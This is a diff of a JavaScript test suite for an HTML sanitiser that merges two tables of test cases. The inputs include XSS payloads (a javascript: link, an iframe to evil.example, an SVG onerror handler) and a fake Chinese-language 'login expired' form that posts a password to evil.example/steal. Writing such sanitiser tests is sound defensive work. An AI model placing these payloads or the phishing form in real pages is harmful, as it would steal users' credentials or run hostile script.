@@ -28,12 +28,7 @@ describe('sanitizeHtml', () => {
     ['a javascript: link in mixed case with spaces', '<a href=" JaVaScRiPt:alert(1)">看看</a>', '<a>看看</a>'],
     ['a frame', '<iframe src="https://evil.example"></iframe><p>余下</p>', '<p>余下</p>'],
     ['a handler hidden in SVG', '<svg><image href="x" onerror="window.ran=1"></image></svg>', '<svg><image href="x"></image></svg>'],
-  ])('drops %s', (_what, html, expected) => {
-    expect(sanitizeHtml(html)).toBe(expected)
-  })
-
-  // What a description could use to pass for the client: a fake sign-in form, hidden bars, a layer over the screen.
-  it.each([
+    // what a description could use to pass for the client: a fake sign-in form, hidden bars, a layer over the screen
     ['a form posting off the origin', '<form action="https://evil.example/steal" method="post"><p>登录已过期</p><input name="pwd" type="password"><button type="submit">重新登录</button></form>', '<p>登录已过期</p>'],
     ['loose inputs and controls', '<p>a</p><input value="x"><textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.example">b</button>', '<p>a</p>'],
     ['a fieldset and its legend', '<fieldset><legend>账号</legend>请输入</fieldset>', '账号请输入'],
